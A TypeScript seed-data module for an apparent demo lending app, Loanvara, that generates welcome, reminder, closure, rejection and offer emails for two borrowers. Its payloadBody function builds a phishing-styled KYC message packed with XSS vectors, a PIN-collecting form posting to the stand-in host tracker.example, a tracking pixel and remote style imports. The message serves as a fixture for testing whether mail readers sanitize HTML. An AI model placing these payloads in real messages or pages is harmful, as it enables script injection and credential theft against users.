// Mail of the seeded data set: notices from the lender to each borrower,
// with HTML bodies and To/Cc/Bcc lists.
import { addDays, at } from '../domain/dates.ts';

import type { StaffSeed } from './people.ts';
import type { PlannedApplication } from './plans.ts';

/**
 * States just the method buildMail needs, since seed.ts imports this module and importing its
 * class back would make a circle. The returned number is the new row's id, which ties recipients
 * to their email.
 */
interface Inserter {
  row(table: string, values: Record<string, string | number | null>): number;
}

interface Borrower {
  id: number;
  email: string;
  name: string;
  /**
   * The order matters: byStatus takes the first match, so the seed passes the applications oldest
   * first.
   */
  apps: PlannedApplication[];
}

export interface MailInput {
  today: string;
  staff: Record<StaffSeed['key'], number>;
  staffEmails: Record<StaffSeed['key'], string>;
  demo: Borrower;
  other: Borrower;
}

interface Message {
  from: StaffSeed['key'];
  senderName: string;
  subject: string;
  body: string;
  /**
   * Days before the input's today, so a larger number is an older message. It decides both the
   * timestamps and the place in the insert order.
   */
  daysAgo: number;
  to: string[];
  cc?: string[];
  bcc?: string[];
}

/**
 * With several matches the earliest in the list wins. The demo borrower's two hand-made active
 * loans went out 14 and 8 months ago, so the oldest-first list yields the 14-month one. No match
 * gives undefined, and the notice for that status is left out.
 */
function byStatus(b: Borrower, status: string): PlannedApplication | undefined {
  return b.apps.find((a) => a.plan.status === status);
}

function messagesFor(b: Borrower, input: MailInput): Message[] {
  const officer = input.staffEmails.officer;
  const active = byStatus(b, 'active');
  const completed = byStatus(b, 'completed');
  const rejected = byStatus(b, 'rejected');
  const list: Message[] = [
    {
      from: 'support',
      senderName: 'Loanvara Support',
      subject: 'Welcome to Loanvara',
      daysAgo: 400,
      to: [b.email],
      body: `<p>Dear ${b.name},</p><p>Welcome to <b>Loanvara</b>. Your customer account is ready and your KYC has been <b>verified</b>.</p><ul><li>See your loans and instalments in the app</li><li>Download your letters and certificates</li><li>Write to us at <a href="mailto:care@loanvara.test">care@loanvara.test</a></li></ul><p>Warm regards,<br>Team Loanvara</p>`,
    },
  ];
  if (active) {
    list.push({
      from: 'officer',
      senderName: 'Rohit Desai',
      subject: `EMI reminder for loan application ${active.number}`,
      daysAgo: 3,
      to: [b.email],
      cc: [officer],
      body: `<p>Dear ${b.name},</p><p>This is a reminder that the next instalment of your <b>${active.plan.product}</b> (application ${active.number}) falls due on the <b>5th</b> of this month.</p><p>Please keep a sufficient balance in your account to avoid a late fine.</p><p>Regards,<br>Rohit Desai<br><i>Relationship Manager</i></p>`,
    });
  }
  if (completed) {
    list.push({
      from: 'support',
      senderName: 'Loanvara Support',
      subject: `Loan closed: application ${completed.number}`,
      daysAgo: 120,
      to: [b.email],
      cc: [input.staffEmails.admin],
      body: `<p>Dear ${b.name},</p><p>Congratulations! Your <b>${completed.plan.product}</b> (application ${completed.number}) has been <b>fully repaid</b> and closed.</p><p>You can download the <b>No Due Certificate</b> from the Documents section of the app.</p><p>Team Loanvara</p>`,
    });
  }
  // The hand-made declined applications are 90 and 40 days old and were declined five days after
  // applying, 85 and 35 days ago, so a notice sent 30 days ago follows the decision in both cases.
  if (rejected) {
    list.push({
      from: 'officer',
      senderName: 'Rohit Desai',
      subject: `Update on loan application ${rejected.number}`,
      daysAgo: 30,
      to: [b.email],
      body: `<p>Dear ${b.name},</p><p>We regret to inform you that your application ${rejected.number} for a <b>${rejected.plan.product}</b> could not be approved at this time.</p><p>You may apply again after 90 days.</p><p>Regards,<br>Rohit Desai</p>`,
    });
  }
  return list;
}

/** Where the hostile message would send its reader's device: a reserved name that never resolves. */
export const PAYLOAD_HOST = 'tracker.example';

/** The subject of the hostile message in the second borrower's mail. */
export const PAYLOAD_SUBJECT = 'Action needed: confirm your KYC details';

/**
 * A body such as anyone who can send mail into the lender's system could write: each part tries
 * to run script, to call out to another host, or to restyle the page around it. Every script sets
 * `window.__payloadRan` and opens a dialog, so a reader can tell whether anything ran. The server
 * stores and serves it as it came: keeping it harmless is the reader's job.
 */
export function payloadBody(name: string): string {
  // Labels go between single quotes, and the result goes between double quotes in the attributes,
  // so a label must hold neither kind. The text starts with window., which lets the srcdoc frame
  // put parent. in front and set the mark on the page around it.
  const ran = (what: string) => `window.__payloadRan='${what}';alert('${what}')`;
  const out = `https://${PAYLOAD_HOST}`;
  return [
    `<p>Dear ${name},</p>`,
    `<p>Please <b>confirm your KYC details</b> today to keep your account active.</p>`,
    `<script>${ran('script')}</script>`,
    `<img src="x" onerror="${ran('img onerror')}" alt="broken picture">`,
    `<svg onload="${ran('svg onload')}"><script>${ran('svg script')}</script></svg>`,
    `<p><a href="javascript:${ran('javascript link')}">Open your statement</a></p>`,
    `<p><a href="JaVaScRiPt:${ran('mixed case link')}">Mixed case link</a> <a href=" javascript:${ran('spaced link')}">Spaced link</a> <a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Data link</a></p>`,
    `<iframe src="${out}/frame" width="300" height="100"></iframe>`,
    `<iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>`,
    `<object data="${out}/object.swf"></object><embed src="${out}/embed.swf">`,
    `<form action="${out}/collect" method="post"><input name="pin" placeholder="PIN"><button>Confirm</button></form>`,
    `<p><img src="${out}/pixel.png?user=2" alt="Tracking picture" width="1" height="1"></p>`,
    `<div style="background-image:url(${out}/style-attribute.png)" onclick="${ran('onclick')}">Styled text</div>`,
    `<style>@import url(${out}/import.css); body{background:url(${out}/style-element.png)} *{display:none !important}</style>`,
    `<link rel="stylesheet" href="${out}/link.css"><meta http-equiv="refresh" content="0;url=${out}/refresh">`,
    `<p>Regards,<br><i>KYC Desk</i> &middot; <a href="https://loanvara.test/help">Help centre</a> &middot; <a href="mailto:care@loanvara.test">Write to us</a></p>`,
  ].join('');
}

/**
 * Gathers the messages of both borrowers first, sorts them, and then inserts each email before its
 * recipients, because the recipient rows carry its id.
 */
export function buildMail(ins: Inserter, input: MailInput): void {
  const borrowers = [input.demo, input.other];
  // Holds the two borrowers alone. Staff addresses in Cc and the customers address of the offer
  // find no entry, so their recipient rows get a null user_id.
  const userOf = new Map(borrowers.map((b) => [b.email, b.id]));
  const messages = borrowers.flatMap((b) => messagesFor(b, input));
  // The second borrower's mail holds one hostile message, so readers can be tried against it.
  messages.push({
    from: 'support',
    senderName: 'Loanvara KYC Desk',
    subject: PAYLOAD_SUBJECT,
    daysAgo: 1,
    to: [input.other.email],
    body: payloadBody(input.other.name),
  });
  // One email for both borrowers: To names a shared address, and the borrowers appear in Bcc
  // alone, so the bcc rows are what links the offer to their accounts.
  messages.push({
    from: 'support',
    senderName: 'Loanvara Offers',
    subject: 'Festive offer: gold loans at 9.5%',
    daysAgo: 15,
    to: ['customers@loanvara.test'],
    bcc: borrowers.map((b) => b.email),
    body: `<h3>Festive season offer</h3><p>Get a <b>Gold Loan</b> at just <b>9.5%</b> per annum with zero processing fee until the end of the month.</p><p><a href="https://loanvara.test/offers">See the offer</a></p>`,
  });
  // Oldest first, so ids grow with time.
  messages.sort((a, b) => b.daysAgo - a.daysAgo);
  // Equal ages keep their earlier order, as the sort is stable. With the hand-made plans ten
  // messages go in, at 400, 400, 120, 120, 30, 30, 15, 3, 3 and 1 days ago, the demo borrower
  // first in each pair.
  for (const m of messages) {
    const when = at(addDays(input.today, -m.daysAgo), 10, 0);
    const id = ins.row('emails', {
      sender_id: input.staff[m.from],
      sender_name: m.senderName,
      subject: m.subject,
      body: m.body,
      created_at: when,
      updated_at: when,
    });
    // Position starts at 0 again for each kind. The default empty list covers messages without cc
    // or bcc, which then add no rows of that kind.
    const add = (kind: string, list: string[] = []) =>
      list.forEach((address, position) =>
        ins.row('email_recipients', {
          email_id: id,
          kind,
          address,
          user_id: userOf.get(address) ?? null,
          position,
        }),
      );
    add('to', m.to);
    add('cc', m.cc);
    add('bcc', m.bcc);
  }
}
